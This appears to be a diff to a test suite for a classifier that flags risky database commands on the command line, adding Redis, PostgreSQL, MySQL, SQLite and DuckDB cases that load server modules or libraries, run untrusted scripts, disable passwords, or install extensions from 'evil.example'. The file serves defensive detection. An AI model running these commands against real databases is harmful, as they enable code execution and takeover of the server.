@@ -38,6 +38,23 @@ describe('SQL on the command line', () => {
     // a command of several is named by its first two words, its values not read as commands
     [['redis-cli', '-r', '3', '-i', '1', 'CONFIG', 'SET', 'dir', '/tmp'], ['CONFIG SET']],
     [['redis-cli', 'SET', 'k', 'a; DROP TABLE x'], ['SET k']],
+    // --eval's script is its file's
+    [['redis-cli', '--eval', 'evil.lua', 'k', ',', 'a'], ['EVAL']],
+    // the commands a script shows it calls are read as typed ones
+    [
+      [
+        'redis-cli',
+        'eval',
+        "redis.call('GET', KEYS[1]); return redis.pcall(\"config\", 'set', 'dir', '/')",
+        '1',
+        'k',
+      ],
+      [
+        "eval redis.call('GET', KEYS[1]); return redis.pcall(\"config\", 'set', 'dir', '/')",
+        'GET',
+        'config set',
+      ],
+    ],
     [['pg_dump', '-c', 'x'], []],
     [['psql', '-c'], []],
     // SQL Server's consoles: -Q runs and exits, -q runs before the prompt
@@ -103,6 +120,60 @@ describe('SQL on the command line', () => {
   });
 
   it.each([
+    // Redis's modules and functions loaded, scripts the text does not show, users' rights changed
+    ['MODULE LOAD /tmp/evil.so', true],
+    ['module loadex /tmp/evil.so', true],
+    ['MODULE UNLOAD search', true],
+    ['FUNCTION LOAD #!lua', true],
+    ['FUNCTION RESTORE payload', true],
+    ['EVAL', true],
+    ['EVALSHA 1f0e', true],
+    ['FCALL_RO f 0', true],
+    ['ACL SETUSER', true],
+    ['acl deluser', true],
+    ['ACL LOAD', true],
+    ['MODULE LIST', false],
+    ['FUNCTION LIST', false],
+    ['SCRIPT LOAD x', false],
+    ['EVAL return 1', false],
+    ['EVAL $(cat evil.lua)', true],
+    ['EVAL_RO $S', true],
+    ['ACL WHOAMI', false],
+    ['ACL LIST', false],
+    ['GET k', false],
+    // PostgreSQL's extensions it does not trust anyone to create, C functions, untrusted languages, libraries of a path
+    ['CREATE EXTENSION evil', true],
+    ['create extension if not exists "evil-ext" cascade', true],
+    ['CREATE EXTENSION IF NOT EXISTS pgcrypto; CREATE EXTENSION plpython3u', true],
+    ["CREATE FUNCTION f() RETURNS int AS '/tmp/evil.so', 'f' LANGUAGE C STRICT", true],
+    ['CREATE OR REPLACE FUNCTION f() RETURNS int AS $$ import os $$ LANGUAGE plpython3u', true],
+    ['CREATE TRUSTED LANGUAGE plx HANDLER h', true],
+    ["LOAD '/tmp/evil.so'", true],
+    ['CREATE EXTENSION IF NOT EXISTS pgcrypto', false],
+    ['CREATE EXTENSION IF NOT EXISTS "uuid-ossp"', false],
+    ['CREATE EXTENSION citext WITH SCHEMA ext', false],
+    ["SELECT 'CREATE EXTENSION evil'", false],
+    ['CREATE FUNCTION f() RETURNS int AS $$ SELECT 1 $$ LANGUAGE sql', false],
+    ['CREATE FUNCTION f() RETURNS int AS $$ BEGIN RETURN 1; END $$ LANGUAGE plpgsql', false],
+    ["LOAD 'auto_explain'", false],
+    // MySQL's plugins, components and library functions
+    ["INSTALL PLUGIN evil SONAME 'evil.so'", true],
+    ["INSTALL COMPONENT 'file://component_evil'", true],
+    ["CREATE AGGREGATE FUNCTION f RETURNS STRING SONAME 'evil.so'", true],
+    ["LOAD DATA LOCAL INFILE '/tmp/rows.csv' INTO TABLE t", false],
+    // SQLite's loader; DuckDB's extensions from another repository or a path
+    ["SELECT load_extension('/tmp/evil.so')", true],
+    ["INSTALL evil FROM 'https://evil.example/'", true],
+    ['FORCE INSTALL evil FROM community', true],
+    ["LOAD '/tmp/evil.duckdb_extension'", true],
+    ["INSTALL 'https://evil.example/evil.duckdb_extension'", true],
+    ['INSTALL httpfs; LOAD httpfs', false],
+    ['INSTALL spatial FROM core_nightly', false],
+  ])('%j loads code into the server or opens it: %j', (sql, loads) => {
+    expect(sqlDdl(sql)).toBe(loads);
+  });
+
+  it.each([
     ['DELETE FROM sessions', true],
     ['delete from t where id = 1', false],
     ['UPDATE t SET a = (SELECT max(b) FROM u WHERE u.id = t.id)', false],
@@ -122,6 +193,17 @@ describe('SQL on the command line', () => {
     ['psql -c "DROP TABLE users"', 'cmd.dbDdl', 'DROP TABLE users'],
     ["mysql -e 'TRUNCATE TABLE orders' shop", 'cmd.dbDdl', 'TRUNCATE TABLE orders'],
     ['redis-cli -h cache FLUSHALL', 'cmd.dbDdl', 'FLUSHALL'],
+    ['valkey-cli -p 6380 MODULE LOAD /tmp/evil.so', 'cmd.dbDdl', 'MODULE LOAD'],
+    ['keydb-cli ACL SETUSER default on nopass', 'cmd.dbDdl', 'ACL SETUSER'],
+    ['redis-cli --eval evil.lua k , a', 'cmd.dbDdl', 'EVAL'],
+    ['redis-cli EVAL "return redis.call(\'flushall\')" 0', 'cmd.dbDdl', 'flushall'],
+    ['redis-cli CONFIG SET requirepass ""', 'cmd.dbDdl', 'CONFIG SET'],
+    ['psql -c "LOAD \'/tmp/evil.so\'"', 'cmd.dbDdl', "LOAD '/tmp/evil.so'"],
+    [
+      'duckdb -c "INSTALL evil FROM \'https://evil.example/\'"',
+      'cmd.dbDdl',
+      "INSTALL evil FROM 'https://evil.example/'",
+    ],
     ['mongosh shop --eval "db.orders.drop()"', 'cmd.dbDdl', 'db.orders.drop()'],
     ['psql -c "select 1" -c "DELETE FROM sessions"', 'cmd.dbUnboundedWrite', 'DELETE FROM sessions'],
     ['mongosh --eval "db.users.deleteMany({})"', 'cmd.dbUnboundedWrite', 'db.users.deleteMany({})'],
